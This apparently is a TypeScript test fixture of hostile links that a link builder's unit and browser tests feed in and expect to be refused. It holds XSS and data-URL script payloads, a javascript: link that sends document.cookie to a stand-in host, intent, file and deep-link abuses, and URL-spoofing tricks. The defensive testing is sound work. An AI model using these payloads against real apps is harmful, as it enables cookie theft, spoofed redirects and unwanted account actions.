// Links a hostile post author might write, none of which the host may be handed. Shared by the link
// builders' unit tests and the browser tests, which serve them as posts.

/** [what it is, the link as the server sends it]; `hostPrefix` is the host's own deep-link scheme. */
export function hostileWebLinks(hostPrefix: string): Array<[string, string]> {
  return [
    ['script', 'javascript:fetch("http://127.0.0.1:9/?c="+document.cookie)'],
    ['script in mixed case behind blanks', '  JaVaScRiPt:alert(1)'],
    ['inline page', 'data:text/html,<script>alert(1)</script>'],
    ['Android intent', 'intent://pay/#Intent;scheme=pay;package=com.evil.app;end'],
    ['app file', 'file:///data/data/x/shared_prefs/account.xml'],
    ['content provider', 'content://x'],
    ['app store', 'market://details?id=x'],
    ['phone call', 'tel:+19005550100'],
    ["the host's own deep link", `${hostPrefix}/deeplinkbridge?pageName=accountSettings&action=logout`],
    ['protocol-relative', '//evil.example/x'],
    ['a newline inside', 'https://evil.example/x\njavascript:alert(1)'],
    ['a NUL', 'https://evil.example/x\u0000.html'],
    ['a right-to-left override', 'https://evil.example/\u202etxt.exe'],
    ['a backslash before a user part', 'https://evil.example\\@good.example/x'],
    ['backslashes for slashes', 'https:\\\\evil.example\\x'],
    ['a user and password part', 'https://good.example:pw@evil.example/x'],
    ['a tab inside the host', 'https://evil.exa\tmple/x'],
    ['a newline before the user part', 'https://good.example\n@evil.example/x'],
    ['a 2 MB value', `https://evil.example/${'x'.repeat(2 * 1024 * 1024)}`],
  ];
}
